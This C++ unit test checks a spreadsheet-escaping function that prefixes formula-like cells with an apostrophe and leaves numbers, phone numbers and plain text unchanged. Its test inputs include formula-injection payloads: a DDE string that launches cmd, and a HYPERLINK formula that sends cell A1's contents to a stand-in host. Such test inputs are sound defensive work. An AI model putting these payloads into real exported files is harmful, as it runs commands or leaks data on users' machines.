// Cells a spreadsheet would run as a formula get the leading apostrophe;
// numbers, phone numbers and ordinary text stay as they are.

#include "core/platform/spreadsheet_text.h"

#include <gtest/gtest.h>

namespace {

TEST(SpreadsheetText, FormulasBecomeTextAndEverythingElseStays) {
    const struct {
        const char* Cell;
        const char* Written;
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1;\"Click\")",
         "'=HYPERLINK(\"http://x.example/?\"&A1;\"Click\")"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
        {"-1+SUM(A1)", "'-1+SUM(A1)"},
        {"=1", "'=1"},
        // Numbers and phone numbers: at worst arithmetic, and this is how they look.
        {"-12.50", "-12.50"},
        {"-1,234.50", "-1,234.50"},
        {"+1 (555) 010-0100", "+1 (555) 010-0100"},
        {"+44 20/7946 0958", "+44 20/7946 0958"},
        {"-", "-"},
        {"", ""},
        // Only the first character counts.
        {"$-1,234.50", "$-1,234.50"},
        {"Anna = Ben", "Anna = Ben"},
        {" =1", " =1"},
        {"2024-05-15", "2024-05-15"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(SpreadsheetSafeText(QString::fromUtf8(c.Cell)), QString::fromUtf8(c.Written)) << c.Cell;
}

} // namespace
